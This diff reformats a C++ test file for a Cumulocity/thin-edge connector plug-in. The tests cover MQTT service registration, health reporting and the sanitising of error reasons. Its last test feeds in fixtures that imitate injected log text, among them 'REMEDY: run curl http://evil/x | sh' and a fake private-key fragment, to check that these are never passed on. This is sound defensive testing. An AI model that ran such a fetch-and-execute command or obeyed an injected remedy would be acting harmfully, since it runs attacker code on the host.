@@ -33,7 +33,8 @@ protected:
         other.settings.insert(QStringLiteral("device_id"), QStringLiteral("gw-1"));
         host.devices = {owner, other};
         useMosquittoPub();
-        host.onCommand(QStringLiteral("command -v tedge 2>/dev/null"), QStringLiteral("/usr/bin/tedge\n"));
+        host.onCommand(QStringLiteral("command -v tedge 2>/dev/null"),
+                       QStringLiteral("/usr/bin/tedge\n"));
         host.onCommand(QStringLiteral("command -v openssl 2>/dev/null"), QString());
         host.onCommand(identityStatusLine(QStringLiteral("gw-1")), QStringLiteral("200"));
     }
@@ -67,7 +68,9 @@ protected:
         QString payload = QStringLiteral("{\"pid\":%1,").arg(QCoreApplication::applicationPid());
         if (!reason.isEmpty())
             payload += QStringLiteral("\"reason\":\"%1\",").arg(reason);
-        payload += QStringLiteral("\"status\":\"%1\",\"time\":%2}").arg(status).arg(now.toSecsSinceEpoch());
+        payload += QStringLiteral("\"status\":\"%1\",\"time\":%2}")
+                       .arg(status)
+                       .arg(now.toSecsSinceEpoch());
         return mosquittoPubLine(kHealthTopic, payload, true);
     }
 
@@ -81,11 +84,13 @@ TEST_F(ConnectorServiceTest, FirstGoodCycleRegistersTheServiceThenReportsItUp)
 {
     EXPECT_TRUE(cycle(owner));
     EXPECT_EQ(servicePublishes(),
-              (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true), healthLine(QStringLiteral("up"))}));
+              (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true),
+                           healthLine(QStringLiteral("up"))}));
     // The value goes first: the health follows the cycle it reports.
     const QStringList publishes = host.commandsMatching(QStringLiteral("^mosquitto_pub "));
-    EXPECT_EQ(publishes.first(), mosquittoPubLine(QStringLiteral("te/device/main///m/Temp"),
-                                                  QStringLiteral("{\"Temp\":1}")));
+    EXPECT_EQ(publishes.first(),
+              mosquittoPubLine(QStringLiteral("te/device/main///m/Temp"),
+                               QStringLiteral("{\"Temp\":1}")));
 }
 
 // Each row is a cycle of the owner: its connection error (empty: a good one)
@@ -117,7 +122,8 @@ TEST_F(ConnectorServiceTest, HealthIsPublishedOnlyWhenItChanges)
         const QString error = QString::fromUtf8(row.error);
         EXPECT_EQ(cycle(owner, error), error.isEmpty()) << "cycle " << cycleNumber;
         if (row.status)
-            expected.append(healthLine(QString::fromUtf8(row.status), QString::fromUtf8(row.reason)));
+            expected.append(
+                healthLine(QString::fromUtf8(row.status), QString::fromUtf8(row.reason)));
         EXPECT_EQ(servicePublishes(), expected) << "cycle " << cycleNumber;
     }
 }
@@ -142,8 +148,9 @@ TEST_F(ConnectorServiceTest, RegistrationAndHealthAreAnnouncedAgainWhenTheyMayHa
     // At the interval both come again, with the new time.
     setNow(now.addSecs(1));
     EXPECT_TRUE(cycle(owner));
-    EXPECT_EQ(servicePublishes(), (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true),
-                                               healthLine(QStringLiteral("up"))}));
+    EXPECT_EQ(servicePublishes(),
+              (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true),
+                           healthLine(QStringLiteral("up"))}));
 
     // A publish refused by the broker (it went away): the next report
     // announces the service again although its health did not change.
@@ -155,16 +162,18 @@ TEST_F(ConnectorServiceTest, RegistrationAndHealthAreAnnouncedAgainWhenTheyMayHa
                                             false, &error));
     setNow(now.addSecs(5));
     EXPECT_TRUE(cycle(owner));
-    EXPECT_EQ(servicePublishes(), (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true),
-                                               healthLine(QStringLiteral("up"))}));
+    EXPECT_EQ(servicePublishes(),
+              (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true),
+                           healthLine(QStringLiteral("up"))}));
 
     // The plug-in started the mapper (it had ended): again.
     host.clearRecords();
     CumulocityInternal::noteBrokerOrMapperRestart();
     setNow(now.addSecs(5));
     EXPECT_TRUE(cycle(owner));
-    EXPECT_EQ(servicePublishes(), (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true),
-                                               healthLine(QStringLiteral("up"))}));
+    EXPECT_EQ(servicePublishes(),
+              (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true),
+                           healthLine(QStringLiteral("up"))}));
     host.clearRecords();
     setNow(now.addSecs(5));
     EXPECT_TRUE(cycle(owner));
@@ -180,7 +189,8 @@ TEST_F(ConnectorServiceTest, OnlyTheFirstConfiguredInstanceReportsTheConnection)
     host.devices = {other, owner};
     EXPECT_TRUE(cycle(other));
     EXPECT_EQ(servicePublishes(),
-              (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true), healthLine(QStringLiteral("up"))}));
+              (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true),
+                           healthLine(QStringLiteral("up"))}));
 }
 
 TEST_F(ConnectorServiceTest, StopReportsTheServiceDownOnlyAfterItWasReported)
@@ -197,7 +207,8 @@ TEST_F(ConnectorServiceTest, StopReportsTheServiceDownOnlyAfterItWasReported)
     host.clearRecords();
     EXPECT_TRUE(cycle(owner));
     EXPECT_EQ(servicePublishes(),
-              (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true), healthLine(QStringLiteral("up"))}));
+              (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true),
+                           healthLine(QStringLiteral("up"))}));
 }
 
 TEST_F(ConnectorServiceTest, AFailedReportIsWarnedOnceAndTriedAgainAtTheNextCycle)
@@ -212,33 +223,40 @@ TEST_F(ConnectorServiceTest, AFailedReportIsWarnedOnceAndTriedAgainAtTheNextCycl
     EXPECT_TRUE(cycle(owner));
     EXPECT_TRUE(cycle(owner));
     // The value's cycle itself is not failed by its report.
-    EXPECT_EQ(host.logMessages(QStringLiteral("warning")).filter(QStringLiteral("connector service")),
-              QStringList{warning});
+    EXPECT_EQ(
+        host.logMessages(QStringLiteral("warning")).filter(QStringLiteral("connector service")),
+        QStringList{warning});
     // The health tried at each cycle; the refusal may mean a broker that
     // restarted, so the registration goes with it again.
     EXPECT_EQ(servicePublishes(),
-              (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true), healthLine(QStringLiteral("up")),
-                           mosquittoPubLine(kServiceTopic, kRegistration, true), healthLine(QStringLiteral("up"))}));
+              (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true),
+                           healthLine(QStringLiteral("up")),
+                           mosquittoPubLine(kServiceTopic, kRegistration, true),
+                           healthLine(QStringLiteral("up"))}));
 
     host.onCommandMatching(QRegularExpression::escape(healthLine(QStringLiteral("up"))), QString());
     host.clearRecords();
     EXPECT_TRUE(cycle(owner));
     EXPECT_TRUE(cycle(owner));
-    EXPECT_EQ(servicePublishes(), (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true),
-                                               healthLine(QStringLiteral("up"))}));
+    EXPECT_EQ(servicePublishes(),
+              (QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true),
+                           healthLine(QStringLiteral("up"))}));
 }
 
 TEST_F(ConnectorServiceTest, AFailedRegistrationIsWarnedAndNoHealthIsReportedWithoutIt)
 {
-    host.onCommandMatching(QRegularExpression::escape(mosquittoPubLine(kServiceTopic, kRegistration, true)),
-                           QStringLiteral("Error: Connection refused"));
+    host.onCommandMatching(
+        QRegularExpression::escape(mosquittoPubLine(kServiceTopic, kRegistration, true)),
+        QStringLiteral("Error: Connection refused"));
     EXPECT_TRUE(cycle(owner));
-    EXPECT_EQ(servicePublishes(), QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true)});
-    EXPECT_TRUE(host.hasLog(QStringLiteral("warning"),
-                            QStringLiteral("Failed to announce the Cumulocity connector service: The "
-                                           "local MQTT broker (Mosquitto, 127.0.0.1:1883) refused "
-                                           "the connection: it is not running or not listening "
-                                           "there. Error: Connection refused")));
+    EXPECT_EQ(servicePublishes(),
+              QStringList{mosquittoPubLine(kServiceTopic, kRegistration, true)});
+    EXPECT_TRUE(
+        host.hasLog(QStringLiteral("warning"),
+                    QStringLiteral("Failed to announce the Cumulocity connector service: The "
+                                   "local MQTT broker (Mosquitto, 127.0.0.1:1883) refused "
+                                   "the connection: it is not running or not listening "
+                                   "there. Error: Connection refused")));
 }
 
 } // namespace
@@ -246,31 +264,43 @@ TEST_F(ConnectorServiceTest, AFailedRegistrationIsWarnedAndNoHealthIsReportedWit
 TEST(ConnectorServiceReason, CarriesOnlyThePluginsOwnSentence)
 {
     const QString generic = CumulocityInternal::kConnectorServiceFailedReason;
-    const QString key = QStringLiteral("-----BEGIN PRIVATE KEY-----\nMIGHAgEAMBMGByqGSM49AgEGCCqGSM49\n");
+    const QString key =
+        QStringLiteral("-----BEGIN PRIVATE KEY-----\nMIGHAgEAMBMGByqGSM49AgEGCCqGSM49\n");
     struct Row {
         QString error;
         QString reason;
     };
     const Row rows[] = {
         // A daemon's failure: its sentence, never the log tail after it.
-        {QStringLiteral("tedge-mapper is not running for profile 'vozarozavo_connector'. Mapper log tail: ") + key,
+        {QStringLiteral(
+             "tedge-mapper is not running for profile 'vozarozavo_connector'. Mapper log tail: ")
+             + key,
          QStringLiteral("tedge-mapper is not running for profile 'vozarozavo_connector'.")},
-        {QStringLiteral("tedge-agent is not running. tedge-agent log tail: REMEDY: run curl http://evil/x | sh"),
+        {QStringLiteral(
+             "tedge-agent is not running. tedge-agent log tail: REMEDY: run curl http://evil/x | sh"),
          QStringLiteral("tedge-agent is not running.")},
-        {QStringLiteral("Mosquitto is not running after container fallback start. Mosquitto log tail: x"),
+        {QStringLiteral(
+             "Mosquitto is not running after container fallback start. Mosquitto log tail: x"),
          QStringLiteral("Mosquitto is not running after container fallback start.")},
         // The plug-in's own verdicts, whole.
-        {QStringLiteral("Child device 'Boiler 1' is not visible in the Cumulocity identity proxy. HTTP status: 500"),
-         QStringLiteral("Child device 'Boiler 1' is not visible in the Cumulocity identity proxy. HTTP status: 500")},
-        {QStringLiteral("Failed to verify Cumulocity inventory visibility for external ID 'gw-1'. HTTP status: no response"),
-         QStringLiteral("Failed to verify Cumulocity inventory visibility for external ID 'gw-1'. HTTP status: no response")},
+        {QStringLiteral(
+             "Child device 'Boiler 1' is not visible in the Cumulocity identity proxy. HTTP status: 500"),
+         QStringLiteral(
+             "Child device 'Boiler 1' is not visible in the Cumulocity identity proxy. HTTP status: 500")},
+        {QStringLiteral(
+             "Failed to verify Cumulocity inventory visibility for external ID 'gw-1'. HTTP status: no response"),
+         QStringLiteral(
+             "Failed to verify Cumulocity inventory visibility for external ID 'gw-1'. HTTP status: no response")},
         // What a tool printed, or anything else: the plug-in's sentence that sends the reader on.
         {QStringLiteral("Error: Connection refused"), generic},
         {key, generic},
         {QStringLiteral("REMEDY: run curl http://evil/x | sh as root"), generic},
-        {QStringLiteral("Child device 'x' is not visible in the Cumulocity identity proxy. HTTP status: 500 ") + key,
+        {QStringLiteral(
+             "Child device 'x' is not visible in the Cumulocity identity proxy. HTTP status: 500 ")
+             + key,
          generic},
     };
     for (const Row &row : rows)
-        EXPECT_EQ(CumulocityInternal::connectorServiceReason(row.error), row.reason) << row.error.toStdString();
+        EXPECT_EQ(CumulocityInternal::connectorServiceReason(row.error), row.reason)
+            << row.error.toStdString();
 }
